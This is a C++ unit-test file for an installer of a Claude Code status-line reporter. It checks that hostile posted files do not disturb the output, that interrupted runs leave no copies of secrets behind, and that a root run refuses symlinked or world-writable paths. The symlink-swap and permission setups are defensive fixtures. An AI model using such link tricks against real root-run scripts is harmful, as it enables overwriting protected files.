// neither hold up the status line nor change what it prints.
TEST(StatusLineInstaller, TheReporterReturnsWhateverStandsInItsPostedFolder)
{
    // It runs at every refresh of Claude Code's status line.
    for (const test::Hostile kind : test::allHostile()) {
        SCOPED_TRACE(test::hostileName(kind));
        Home home;
        QDir().mkpath(home.folder);
        QFile::copy(shipped + QStringLiteral("/statusline-reporter.sh"), home.folder + QStringLiteral("/statusline-reporter.sh"));
        // Nothing listens here, so the report cannot be delivered either; the line must still be
        // printed and the status be 0.
        write(home.folder + QStringLiteral("/curl.cfg"), "url = \"http://127.0.0.1:9/v1/quota/report\"\n");
        // The file is named by the SHA-256 of the session id, so "s-1" must be the same id as in
        // the input below, or the script would not meet the hostile file.
        const QByteArray key = QCryptographicHash::hash("s-1", QCryptographicHash::Sha256).toHex();
        const QString posted = home.folder + QStringLiteral("/posted/") + QString::fromLatin1(key);
        test::makeHostile(posted, kind);
        std::optional<ProcessRunner::Result> result;
        ASSERT_TRUE(test::returnsInTime(
            [&] {
                result = ProcessRunner::run(QStringLiteral("/bin/sh"),
                    {home.folder + QStringLiteral("/statusline-reporter.sh")},
                    QByteArray(R"({"session_id": "s-1", "cost": {"total_cost_usd": 0.5}})"), std::chrono::seconds(60));
            },
            posted));
        ASSERT_TRUE(result);
        EXPECT_FALSE(result->timedOut);
        EXPECT_EQ(result->status, 0);
        // The cost of 0.5 from the input, printed with two decimals.
        EXPECT_EQ(result->output, "$0.50\n");
    }
}

TEST(StatusLineInstaller, ByHandAScriptEndedAtAnyStepLeavesNoCopyOfTheSettingsBehind)
{
    // Ended by SIGTERM, SIGINT or SIGHUP, the script removes its working
    // files; killed outright it cannot, and its next run does. None is ever
    // in the shared temporary folder: they hold the settings, secrets and all.
    // Each run is ended while it waits at a step (the first run of one of the
    // tools it uses), the steps drawn at random with a fixed seed.
    Home home;
    // A temporary folder of the test's own: anything found in it must have come from the script.
    const QString temporary = home.dir.path() + QStringLiteral("/tmp");
    QDir().mkpath(temporary);
    write(home.settings, "{\"model\": \"opus\", \"env\": {\"SECRET\": \"s\"}}\n");
    const QStringList tools {QStringLiteral("mktemp"), QStringLiteral("cp"), QStringLiteral("mv"),
        QStringLiteral("chmod"), QStringLiteral("cmp"), QStringLiteral("head"), QStringLiteral("jq"),
        QStringLiteral("iconv"), QStringLiteral("cat"), QStringLiteral("stat"), QStringLiteral("tr")};
    // Collects the script's working files, known by a part of their name, from the Claude folder
    // and the reporter's, together with whatever is in the temporary folder. An empty list means
    // that no copy of the settings is left.
    const auto workFiles = [&] {
        QStringList found;
        for (const QString& folder : {home.claude, home.folder}) {
            for (const QString& name : QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System))
                if (name.contains(QLatin1String(".pomarel-work.")))
                    found.append(name);
        }
        return found + QDir(temporary).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
    };
    // The standard fixes this generator's sequence for a given seed, so the steps are the same in
    // each run and a failure can be repeated.
    std::mt19937 random(67);
    // All six runs share one home, so a run that follows a SIGKILL also meets the working files
    // that were left by it.
    for (const int signal : {SIGTERM, SIGKILL, SIGINT, SIGKILL, SIGHUP, SIGTERM}) {
        const QString tool = tools[int(random() % quint32(tools.size()))];
        SCOPED_TRACE(QStringLiteral("signal %1 at %2").arg(signal).arg(tool).toStdString());
        std::atomic<qint64> pid = 0;
        // The script can reach the tool before its process id has been stored below, so the
        // callback waits for it. The id is atomic because the callback may run on another thread.
        const test::PausingTool step(tool, [&] {
            while (pid == 0)
                std::this_thread::yield();
            ::kill(pid_t(pid.load()), signal);
        });
        // QProcess and not ProcessRunner, because the signal needs the id of the running process.
        QProcess script;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("PATH"), step.folder() + u':' + environment.value(QStringLiteral("PATH")));
        // Leads mktemp away from the shared temporary folder, where a forgotten copy could not be
        // told from other programs' files.
        environment.insert(QStringLiteral("TMPDIR"), temporary);
        script.setProcessEnvironment(environment);
        script.start(QStringLiteral("/bin/sh"),
            QStringList {shipped + QStringLiteral("/install.sh")} + installByHand
                + QStringList {QStringLiteral("--claude-dir"), home.claude});
        ASSERT_TRUE(script.waitForStarted());
        pid = script.processId();
        script.write("tok\n");
        // Ends the input after the token, so that nothing in the script can wait for more of it.
        script.closeWriteChannel();
        ASSERT_TRUE(script.waitForFinished(60000));
        if (!step.paused())
            continue; // this run never used the tool
        // A killed script cannot clean up, so working files in the Claude folder are allowed for
        // now, but none in the temporary folder.
        if (signal == SIGKILL) {
            EXPECT_EQ(QDir(temporary).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot), QStringList());
            continue;
        }
        // The script must catch the signal, clean up and exit by itself with 128 plus the number,
        // 143 for SIGTERM. Had the signal ended it directly, Qt would report a crash.
        EXPECT_EQ(script.exitStatus(), QProcess::NormalExit);
        EXPECT_EQ(script.exitCode(), 128 + signal);
        EXPECT_EQ(workFiles(), QStringList());
    }
    // The next run clears what killed runs left.
    const auto result = runByHand(home, installByHand);
    // This run is not interrupted. It has to succeed over whatever the killed ones left, and the
    // list below must then be empty.
    ASSERT_TRUE(result);
    EXPECT_EQ(result->status, 0) << result->errors.constData();
    EXPECT_EQ(workFiles(), QStringList());
    EXPECT_TRUE(read(home.settings).contains("\"SECRET\"")) << "the settings are whole";
}

TEST(StatusLineInstaller, ByHandAsRootAnythingOthersCouldChangeOnThePathIsRefused)
{
    // Run as root, the script checks every component from / on: a link
    // anywhere on the way, a folder of another user's or one others may write
    // is refused before anything is read or written.
    if (!test::OtherUser::available())
        GTEST_SKIP() << "needs root and another user";
    // Each case spoils one component of the path. `make` gets a folder of root's own as its second
    // argument, so that a link can lead the script to files it must leave alone.
    const struct {
        const char* what;
        std::function<void(const Home&, const QString& roots)> make;
    } cases[] = {
        {"the Claude folder is the user's link to a folder of root's",
            [](const Home& home, const QString& roots) {
                // The folder is replaced by a link, so each path below it, such as settings.json,
                // would end in root's folder.
                QDir(home.claude).removeRecursively();
                ASSERT_TRUE(QFile::link(roots, home.claude));
                ASSERT_TRUE(test::OtherUser::give(home.claude));
            }},
        {"a folder above it is the user's",
            [](const Home& home, const QString&) { ASSERT_TRUE(test::OtherUser::give(home.dir.path())); }},
        {"a folder above it is open to others",
            [](const Home& home, const QString&) {
                // Anyone who may write here could swap the Claude folder for a link after the
                // script has checked it.
                ASSERT_EQ(::chmod(QFile::encodeName(home.dir.path()).constData(), 0777), 0);
            }},
        {"the settings are a link",
            [](const Home& home, const QString& roots) {
                QFile::remove(home.settings);
                ASSERT_TRUE(QFile::link(roots + QStringLiteral("/settings.json"), home.settings));
            }},
        {"the reporter's folder is the user's",
            [](const Home& home, const QString&) {
                ASSERT_TRUE(QDir().mkpath(home.folder));
                ASSERT_TRUE(test::OtherUser::give(home.folder));
            }},
    };
    for (const bool removing : {false, true}) {
        for (const auto& c : cases) {
            SCOPED_TRACE(std::string(c.what) + (removing ? ", removing" : ", installing"));
            // Holds the same file names as a Claude folder, so a script that followed the link
            // would find something to change.
            QTemporaryDir outside;
            const QString roots = outside.path();
            const QByteArray secret = "{\"root\": \"own\"}\n";
            write(roots + QStringLiteral("/settings.json"), secret);
            write(roots + QStringLiteral("/pomarel-reporter/curl.cfg"), "url = \"root\"\n");
            Home home;
            write(home.settings, "{\"model\": \"opus\"}\n");
            c.make(home, roots);
            const auto result = runByHand(home, removing ? QStringList {QStringLiteral("--uninstall")} : installByHand);
            ASSERT_TRUE(result);
            EXPECT_EQ(result->status, 1);
            // The message must name the reason, so that a script failing here for some other cause
            // does not pass.
            EXPECT_NE(result->errors.indexOf("pomarel: run as root"), -1) << result->errors.constData();
            // The mode is checked along with the content, because a chmod through the link would
            // leave the bytes as they are.
            EXPECT_EQ(read(roots + QStringLiteral("/settings.json")), secret);
            EXPECT_EQ(mode(roots + QStringLiteral("/settings.json")), 0600);
            EXPECT_EQ(read(roots + QStringLiteral("/pomarel-reporter/curl.cfg")), "url = \"root\"\n");
            ::chmod(QFile::encodeName(home.dir.path()).constData(), 0700);
        }
    }
}
